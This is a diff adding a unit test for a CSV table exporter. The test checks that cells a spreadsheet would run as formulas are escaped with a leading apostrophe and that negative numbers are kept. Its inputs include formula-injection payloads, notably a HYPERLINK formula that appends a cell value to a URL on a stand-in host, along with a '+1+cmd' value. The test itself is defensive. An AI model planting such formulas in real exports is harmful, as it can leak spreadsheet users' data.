@@ -99,6 +99,32 @@ describe('CSV of a table', () => {
     expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
   });
 
+  it('keeps a name a spreadsheet would run as a formula a text, and negative numbers numbers', () => {
+    const csv = tableCsv({
+      id: 't',
+      title: 'ignored',
+      columns: ['Site', 'Given'],
+      rows: [
+        ['=HYPERLINK("http://x.test/?"&A1,"open")', 1],
+        ['+1+cmd', 2],
+        ['-2+3', -3],
+        ['@SUM(A1:A9)', 4],
+        ['\tTabbed', 5],
+        ['Marché = centre', 6],
+      ],
+    });
+    expect(csv.slice(1).split('\r\n')).toEqual([
+      'Site,Given',
+      `"'=HYPERLINK(""http://x.test/?""&A1,""open"")",1`,
+      "'+1+cmd,2",
+      "'-2+3,-3",
+      "'@SUM(A1:A9),4",
+      "'\tTabbed,5",
+      'Marché = centre,6',
+      '',
+    ]);
+  });
+
   it('names the file by configuration, month and table with safe characters only', () => {
     expect(csvFileName('kyrgyzstan-dorvin-msm', '2026-10', 'referrals')).toBe('kyrgyzstan-dorvin-msm-2026-10-referrals.csv');
     expect(csvFileName('a/b c', '2026-10', 'x:y')).toBe('a_b_c-2026-10-x_y.csv');
